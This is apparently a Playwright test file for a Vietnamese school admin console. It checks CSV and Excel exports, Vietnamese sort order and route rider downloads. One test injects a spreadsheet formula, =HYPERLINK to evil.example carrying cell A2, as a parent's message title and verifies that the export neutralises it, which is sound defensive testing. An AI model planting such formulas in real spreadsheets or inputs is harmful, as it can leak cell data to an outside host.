// The school console's files: the office's lists come out as CSV files that Excel opens with
// their Vietnamese letters and whose cells never run, and as Excel workbooks; the pupils list
// reads in Vietnamese order.
import fs from 'node:fs';
import { devices, type Page } from '@playwright/test';
import ExcelJS from 'exceljs';
import { apiLogin, DEMO_PASSWORD, expect, test } from './support';

test.use({ ...devices['Desktop Chrome'], viewport: { width: 1280, height: 800 } });

async function signIn(page: Page) {
  await page.goto('/admin/');
  await page.getByRole('textbox', { name: 'Username' }).fill('admin@demo.ferrolin.vn');
  await page.getByRole('textbox', { name: 'Password' }).fill(DEMO_PASSWORD);
  await page.getByRole('button', { name: 'Sign in' }).click();
  await expect(page.getByRole('table', { name: "Today's trips" })).toBeVisible();
}

async function download(page: Page, button: string): Promise<Buffer> {
  const [file] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: button }).click()]);
  return fs.readFileSync((await file.path())!);
}

test('exports open in Excel with their letters and run no formula a parent typed', async ({ page, request }) => {
  const formula = '=HYPERLINK("http://evil.example/x?"&A2,"Bấm vào đây")';
  const parent = await apiLogin(request, 'parent1@demo.ferrolin.vn');
  const headers = { Authorization: `Bearer ${parent}` };
  const [school] = await (await request.get('/api/contact-message', { headers })).json();
  const sent = await request.post('/api/contact-message', {
    headers,
    data: { school_id: school.id, title: formula, message: 'Xin chào cô' },
  });
  expect(sent.status()).toBe(200);

  await signIn(page);
  await page.goto('/admin/#/messages');
  await expect(page.getByRole('cell', { name: formula })).toBeVisible();

  const csv = await download(page, 'CSV');
  expect([...csv.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = csv.subarray(3).toString('utf8');
  expect(text).toContain(`"'=HYPERLINK(""http://evil.example/x?""&A2,""Bấm vào đây"")"`);
  expect(text).not.toMatch(/(^|,)=HYPERLINK/m);
  expect(text).toContain('"Nguyễn Văn An"');

  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load((await download(page, 'Excel')) as unknown as ArrayBuffer);
  const sheet = workbook.worksheets[0];
  const header = (sheet.getRow(1).values as unknown[]).slice(1);
  expect(header).toEqual(['Received', 'Parent', 'E-mail', 'Title', 'Message', 'Answer', 'Answered']);
  const titles: ExcelJS.Cell[] = [];
  sheet.getColumn(4).eachCell((cell, row) => row > 1 && titles.push(cell));
  const cell = titles.find((c) => String(c.value).startsWith('=HYPERLINK'))!;
  expect(cell.value).toBe(formula);
  expect(cell.type).toBe(ExcelJS.ValueType.String);

  // Bills come out too, their amounts as numbers in dong.
  await page.goto('/admin/#/bills');
  await expect(page.getByRole('button', { name: 'Excel' })).toBeVisible();
  const bills = new ExcelJS.Workbook();
  await bills.xlsx.load((await download(page, 'Excel')) as unknown as ArrayBuffer);
  expect((bills.worksheets[0].getRow(1).values as unknown[]).slice(1)).toEqual([
    'Pupil',
    'Description',
    'Amount (₫)',
    'Paid on',
    'Billed on',
  ]);
});

test('the pupils list reads in Vietnamese order, and a route gives its riders for the bus', async ({ page }) => {
  await signIn(page);
  await page.goto('/admin/#/pupils?sort=full_name&order=ASC&perPage=50');
  const names = page.locator('td.column-full_name');
  await expect(names.first()).toBeVisible();
  const shown = await names.allTextContents();
  expect(shown.length).toBeGreaterThan(3);
  expect(shown).toEqual([...shown].sort(new Intl.Collator('vi').compare));

  await page.goto('/admin/#/routes');
  await page.locator('td.column-name').first().click();
  await expect(page).toHaveURL(/#\/routes\/\d+$/);
  const riders = new ExcelJS.Workbook();
  await riders.xlsx.load((await download(page, 'Riders (Excel)')) as unknown as ArrayBuffer);
  const sheet = riders.worksheets[0];
  expect((sheet.getRow(1).values as unknown[]).slice(1, 4)).toEqual(['Pupil', 'Student code', 'Gets on at']);
  expect(sheet.rowCount).toBeGreaterThan(1);
});
